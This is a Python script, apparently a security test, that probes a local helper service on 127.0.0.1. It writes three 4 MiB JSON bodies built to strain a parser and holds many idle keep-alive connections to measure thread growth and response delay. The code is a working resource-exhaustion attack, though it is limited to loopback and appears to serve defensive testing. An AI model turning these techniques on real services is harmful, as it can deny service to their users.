#!/usr/bin/env python3
"""What a hostile page or local program can make the helper hold, on loopback.

  helper_attack.py bodies FOLDER            writes the three 4 MiB /print bodies
  helper_attack.py idle PORT PID N ORIGIN   opens N keep-alive connections (one
      /ping each, then idle), reports the helper's threads, then times a new /ping

Every socket has a time limit; nothing but 127.0.0.1 is contacted.
"""
import os
import socket
import sys
import time

LIMIT = 4194304


def bodies(folder):
    numbers = bytearray(b'{"x":[0')
    while len(numbers) < LIMIT - 4:
        numbers += b",0"
    numbers += b"]}"
    arrays = bytearray(b"[[]")
    while len(arrays) < LIMIT - 4:
        arrays += b",[]"
    arrays += b"]"
    members = bytearray(b"{")
    i = 0
    while len(members) < LIMIT - 16:
        members += b'"m%d":%d,' % (i, i)
        i += 1
    members[-1:] = b"}"
    for name, body in (("numbers", numbers), ("arrays", arrays), ("members", members)):
        with open(os.path.join(folder, name + ".json"), "wb") as f:
            f.write(body)
    print("members in the third body:", i)


def threads(pid):
    with open("/proc/%d/status" % pid) as f:
        for line in f:
            if line.startswith("Threads:"):
                return int(line.split()[1])
    return -1


def ping(port, origin):
    s = socket.create_connection(("127.0.0.1", port), timeout=10)
    s.settimeout(10)
    s.sendall(b"GET /ping HTTP/1.1\r\nHost: 127.0.0.1\r\nOrigin: " + origin.encode() + b"\r\n\r\n")
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = s.recv(4096)
        if not chunk:
            raise OSError("closed")
        data += chunk
    head, _, rest = data.partition(b"\r\n\r\n")
    length = 0
    for line in head.split(b"\r\n"):
        if line.lower().startswith(b"content-length:"):
            length = int(line.split(b":")[1])
    while len(rest) < length:
        chunk = s.recv(4096)
        if not chunk:
            raise OSError("closed")
        rest += chunk
    return s, head.split(b"\r\n")[0].decode()


def idle(port, pid, n, origin):
    before = threads(pid)
    held = []
    failed = 0
    for _ in range(n):
        try:
            s, _ = ping(port, origin)
            held.append(s)
        except OSError:
            failed += 1
    time.sleep(1)
    during = threads(pid)
    t0 = time.monotonic()
    try:
        s, status = ping(port, origin)
        s.close()
    except OSError as e:
        status = "failed: %s" % e
    took = time.monotonic() - t0
    print("threads before %d, with %d idle keep-alive connections %d; a new /ping: %s in %.3f s%s" %
          (before, n, during, status, took, (" (%d connects failed)" % failed) if failed else ""))
    for s in held:
        s.close()


if __name__ == "__main__":
    if sys.argv[1] == "bodies":
        bodies(sys.argv[2])
    else:
        idle(int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4]), sys.argv[5])
